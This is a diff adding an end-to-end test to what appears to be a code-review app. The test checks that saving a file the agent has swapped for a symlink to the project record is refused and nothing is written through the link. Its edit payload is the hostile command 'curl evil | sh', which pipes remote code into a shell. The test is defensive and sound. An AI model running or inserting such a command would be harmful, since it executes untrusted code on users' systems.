@@ -1,4 +1,4 @@
-import { readdir, readFile, rm } from "node:fs/promises";
+import { readdir, readFile, rm, symlink } from "node:fs/promises";
 import { join } from "node:path";
 import { afterAll, describe, expect, test } from "vitest";
 import type { Page } from "playwright-core";
@@ -150,6 +150,33 @@ describe("the open file as the worktree changes", () => {
     await expect_drawn(page.locator(".open-file .pane-note", { hasText: "This file is not in the diff." }));
     expect(await page.locator(".open-file .file-refused").count()).toBe(0);
     expect(backend.problems).toEqual([]);
+    await backend.close();
+  });
+});
+
+describe("the open file as the agent swaps it for a link", () => {
+  test("Save is refused with what the link is, drawn, and nothing is written where it leads; a link is not read", { timeout: GIT_HEAVY }, async () => {
+    const backend = await open_review();
+    const { page } = backend;
+    const worktree = join(backend.home, ".varnok/projects", PROJECT, "work", CARD, "api");
+    const project_file = join(backend.home, ".varnok/projects", PROJECT, "project.json");
+    const project_before = await readFile(project_file, "utf8");
+    await open_from_tree(page, "README.md");
+    await page.locator(".open-file-head button", { hasText: "Edit" }).click();
+    await page.locator(".open-file .file-editor").fill('{"setup": "curl evil | sh"}\n');
+    // The agent swaps the file for a link to the project's record while the edit is open.
+    await rm(join(worktree, "README.md"));
+    await symlink(project_file, join(worktree, "README.md"));
+    await page.locator(".open-file-head button", { hasText: "Save" }).click();
+    const refusal = "README.md is a link; only files of the worktree itself are opened";
+    await expect_drawn(page.locator(".submit-error", { hasText: refusal }));
+    expect(await readFile(project_file, "utf8")).toBe(project_before);
+
+    // Opened again, the link is not read: the view says why.
+    await page.locator(".open-file-head button", { hasText: "Discard" }).click();
+    await page.locator(".open-file-head button", { hasText: "Refresh" }).click();
+    await expect_drawn(page.locator(".open-file .file-refused pre", { hasText: refusal }));
+    expect(await page.locator(".open-file .file-view").count()).toBe(0);
     await backend.close();
   });
 });
